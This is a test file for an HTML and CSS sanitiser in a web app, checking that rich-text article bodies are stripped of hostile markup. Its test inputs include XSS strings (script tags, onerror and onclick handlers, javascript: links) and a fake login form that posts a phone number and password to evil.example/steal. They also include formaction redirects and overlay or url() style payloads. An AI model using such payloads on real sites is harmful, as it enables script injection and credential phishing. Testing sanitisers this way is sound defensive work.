// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { richHtml, safeStyle, setRich } from './richText'

describe('setRich', () => {
  it.each([
    ['drops double-quoted sizes of a picture', '<p style="color:red"><IMG SRC="a.png" Style="width:640px" WIDTH="640" height="480" alt="x"></p>', '<p style="color:red"><IMG SRC="a.png" alt="x"></p>'],
    ['keeps single-quoted and bare values', `<img src="a.png" style='width:1px' width=3>`, `<img src="a.png" style='width:1px' width=3>`],
    ['leaves look-alike attributes alone', '<img data-width="5" src="a.png" height="">', '<img data-width="5" src="a.png">'],
    ['touches every picture and nothing else', '<div width="9"><img width="1"><img height="2"/></div>', '<div width="9"><img><img/></div>'],
  ])('%s', (_name, input, expected) => {
    expect(setRich(input)).toBe(expected)
  })

  it('gives an empty text for an empty body', () => {
    expect(setRich('')).toBe('')
    expect(setRich(undefined)).toBe('')
  })
})

describe('richHtml', () => {
  const payload = '<p>回收价</p><script>alert(1)</script><img src="x.png" onerror="alert(2)" style="width:10px"><a href="javascript:alert(3)">点我</a>'

  it('is a working sanitiser: a script payload never comes back unchanged', () => {
    const out = richHtml(payload)
    expect(out).not.toBe(setRich(payload))
    expect(out).not.toMatch(/<script|onerror|javascript:/i)
  })

  it('keeps the article and cleans its pictures first', () => {
    const out = richHtml(payload)
    expect(out).toContain('<p>回收价</p>')
    expect(out).toContain('<img src="x.png">')
    expect(out).toContain('点我')
  })

  it.each([
    ['<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', /javascript:/i],
    ['<iframe src="https://evil.example"></iframe>', /iframe/i],
    ['<style>body{display:none}</style><p>x</p>', /<style/i],
    ['<div onclick="steal()">x</div>', /onclick/i],
  ])('removes %s', (input, banned) => {
    expect(richHtml(input)).not.toMatch(banned)
  })

  it('opens links beside the app', () => {
    expect(richHtml('<a href="https://example.com/a">a</a>')).toBe('<a href="https://example.com/a" target="_blank" rel="noopener noreferrer">a</a>')
  })
})

describe('richHtml keeps a hostile body inside the article', () => {
  /** The sanitised body as a document fragment, to look at what survived. */
  const parsed = (input: string) => {
    const box = document.createElement('div')
    box.innerHTML = richHtml(input)
    return box
  }

  it.each([
    ['a fake login form posting elsewhere', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="mobile"><input type="password" name="pwd"><button>登录</button></form>', 'form, input, button, [action]'],
    ['a form without an action', '<form><select name="a"><option>1</option></select><textarea name="b">x</textarea><button type="submit">提交</button></form>', 'form, select, option, textarea, button'],
    ['a lone submit button aiming elsewhere', '<button formaction="https://evil.example/">确定</button><input type="image" formaction="https://evil.example/">', 'button, input, [formaction]'],
    ['the app\'s own classes and ids', '<div class="van-overlay" id="app">遮罩</div>', '[class], [id]'],
    ['media that start by themselves', '<video src="/a.webm" autoplay loop muted></video><audio src="/a.mp3" autoplay></audio>', '[autoplay], video:not([controls]), audio:not([controls])'],
  ])('removes %s', (_name, input, banned) => {
    expect(parsed(input).querySelectorAll(banned)).toHaveLength(0)
  })

  it('keeps the words of a removed form and the loop of a video', () => {
    const box = parsed('<form><p>请重新登录</p><input></form><video src="/a.webm" loop></video>')
    expect(box.textContent).toContain('请重新登录')
    expect(box.querySelector('video')?.hasAttribute('loop')).toBe(true)
  })

  it.each([
    ['an HTML link', '<a href="https://evil.example/" target="_self">点我</a>', 'a'],
    ['an image-map area', '<img src="/p.svg" usemap="#m"><map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example/"></map>', 'area'],
    ['an SVG link', '<svg width="100" height="100"><a href="https://evil.example/"><rect width="100" height="100"></rect></a></svg>', 'a'],
    ['an SVG link by xlink', '<svg width="100" height="100"><a xlink:href="https://evil.example/"><rect width="100" height="100"></rect></a></svg>', 'a'],
  ])('%s opens beside the app', (_name, input, selector) => {
    const link = parsed(input).querySelector(selector)!
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('filters inline styles in place', () => {
    const box = parsed('<div style="position:fixed;inset:0;z-index:9999;color:red">x</div><p style="transform:scale(50)">y</p>')
    expect(box.querySelector('div')?.getAttribute('style')).toBe('color: red')
    expect(box.querySelector('p')?.hasAttribute('style')).toBe(false)
  })
})

describe('safeStyle', () => {
  it.each([
    ['keeps the harmless list', 'color:#333; background-color: rgba(0,0,0,.5); text-align:center; font-size:16px; font-weight:bold; font-style:italic; line-height:1.8', 'color: #333; background-color: rgba(0,0,0,.5); text-align: center; font-size: 16px; font-weight: bold; font-style: italic; line-height: 1.8'],
    ['keeps margins and padding', 'margin:0 auto;padding-left:2em;margin-top:-4px', 'margin: 0 auto; padding-left: 2em; margin-top: -4px'],
    ['keeps widths up to 100%', 'width:100%;max-width:50%', 'width: 100%; max-width: 50%'],
    ['drops wider or fixed widths', 'width:120%;max-width:690px;width:100vw', ''],
    ['drops what moves or layers an element', 'position:fixed;top:0;left:0;inset:0;z-index:99999;transform:translateY(-100px);display:block;opacity:0;pointer-events:none', ''],
    ['drops addresses and expressions', 'background-color:url(https://evil.example/t.png);color:expression(alert(1));background:url(x)', ''],
    ['drops what does not parse', 'color:red;position:fixed"; color: "a;color:red !important;font-size:12px}body{x:y', 'color: red; color: red'],
    ['drops escapes and comments', 'pos\\ition:fixed;col/**/or:red;color:re\\d', ''],
    ['an empty style', '', ''],
  ])('%s', (_name, input, expected) => {
    expect(safeStyle(input)).toBe(expected)
  })
})
